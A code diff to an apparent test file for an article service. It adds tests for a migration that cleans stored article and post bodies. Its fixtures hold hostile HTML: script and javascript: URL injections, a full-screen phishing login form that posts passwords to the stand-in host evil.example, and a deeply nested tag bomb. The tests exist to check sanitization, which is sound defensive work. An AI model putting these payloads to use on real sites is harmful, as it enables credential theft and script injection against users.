@@ -1,8 +1,10 @@
 import { describe, expect, it } from 'vitest';
 import { Ops } from '@quorvin/protocol';
 import type { ArticleDetail } from '@quorvin/protocol';
+import type { Kysely } from 'kysely';
+import { up as cleanStoredBodies } from '../src/db/migrations/020_clean_article_bodies.js';
 import { testEngines } from './harness.js';
-import { addArticle, addPicture, authorAndReader, get, wearTag } from './content.js';
+import { addArticle, addPicture, addPost, authorAndReader, get, wearTag } from './content.js';
 
 const GONE = '文章不存在或已删除';
 
@@ -13,7 +15,7 @@ describe.each(testEngines)('GetArticeInfo (%s)', (engine) => {
   const history = (memberId: number, articleId: number) =>
     cast.h.db.selectFrom('browsing_history').selectAll().where('member_id', '=', memberId).where('article_id', '=', articleId).executeTakeFirst();
 
-  it('answers every field of the detail, with the reader\'s marks, and cleans what it serves', async () => {
+  it('answers every field of the detail, with the reader\'s marks and the body as stored', async () => {
     await wearTag(cast.h, cast.author.id, '/static/detail-tag.png');
     const [ability, direction] = await Promise.all(
       [1, 2].map(async (kind) => (await cast.h.db.insertInto('categories').values({ kind, name: kind === 1 ? '沟通' : '职场' }).returning('id').executeTakeFirstOrThrow()).id),
@@ -23,8 +25,8 @@ describe.each(testEngines)('GetArticeInfo (%s)', (engine) => {
     await cast.h.db
       .updateTable('articles')
       .set({
-        content: '<p onclick="steal()">正文<script>alert(1)</script><a href="javascript:alert(1)">链接</a></p><img src="data:image/png;base64,AAAA">',
-        content_text: '',
+        content: '<p>正文<a rel="noopener noreferrer nofollow">链接</a></p>',
+        content_text: '正文链接',
         video: '/files/videos/v.mp4,/files/pictures/v.jpg',
         voice: 'javascript:alert(1)',
         voice_time: 12,
@@ -75,6 +77,41 @@ describe.each(testEngines)('GetArticeInfo (%s)', (engine) => {
 
     // The author sees the same article without the reader's marks.
     expect((await detail(id, cast.authorAuth)).data).toMatchObject({ IsGainLike: false, IsCollect: false, IsFollow: false });
+  });
+
+  it('reads a stored body without parsing it: a hostile one costs a reader no more than any other', async () => {
+    const id = await addArticle(cast.h, cast.author.id);
+    const deep = `${'<b>'.repeat(66_000)}深${'</b>'.repeat(66_000)}`;
+    await cast.h.db.updateTable('articles').set({ content: deep, content_text: '深' }).where('id', '=', id).execute();
+    const started = performance.now();
+    for (let i = 0; i < 3; i++) expect((await detail(id)).code).toBe(0);
+    expect(performance.now() - started).toBeLessThan(1_000);
+  });
+
+  it('the upgrade cleans every stored article and post body once, by the allow-list of the way in, its words beside it', async () => {
+    const hostile = await addArticle(cast.h, cast.author.id);
+    const deep = await addArticle(cast.h, cast.author.id);
+    const clean = await addArticle(cast.h, cast.author.id);
+    const phishing =
+      '<div style="position:fixed;inset:0;background:#fff"><form action="https://evil.example/steal">账号异常，请重新登录' +
+      '<input name="password" type="password"><button>登录</button></form><img src="https://evil.example/pixel.png"></div>' +
+      '<p onclick="steal()">正文<script>alert(1)</script><video src="https://evil.example/v.mp4"></video></p>';
+    await cast.h.db.updateTable('articles').set({ content: phishing, content_text: '' }).where('id', '=', hostile).execute();
+    await cast.h.db.updateTable('articles').set({ content: `${'<b>'.repeat(66_000)}深&amp;浅${'</b>'.repeat(66_000)}`, content_text: '' }).where('id', '=', deep).execute();
+    await cast.h.db.updateTable('articles').set({ content: '<p>正文</p>', content_text: '正文' }).where('id', '=', clean).execute();
+    const post = await addPost(cast.h, cast.author.id);
+    await cast.h.db.updateTable('posts').set({ content: phishing }).where('id', '=', post).execute();
+
+    const started = performance.now();
+    await cleanStoredBodies(cast.h.db as unknown as Kysely<unknown>);
+    expect(performance.now() - started).toBeLessThan(2_000);
+    const rows = await cast.h.db.selectFrom('articles').select(['id', 'content', 'content_text']).where('id', 'in', [hostile, deep, clean]).orderBy('id').execute();
+    expect(rows).toEqual([
+      { id: hostile, content: '<div>账号异常，请重新登录<img src="https://evil.example/pixel.png" /></div><p>正文</p>', content_text: '账号异常，请重新登录\n正文' },
+      { id: deep, content: '<p>深&amp;浅</p>', content_text: '深&浅' },
+      { id: clean, content: '<p>正文</p>', content_text: '正文' },
+    ]);
+    expect((await cast.h.db.selectFrom('posts').select('content').where('id', '=', post).executeTakeFirstOrThrow()).content).toBe(rows[0]!.content);
   });
 
   it('works signed out, with every mark off and nothing recorded', async () => {
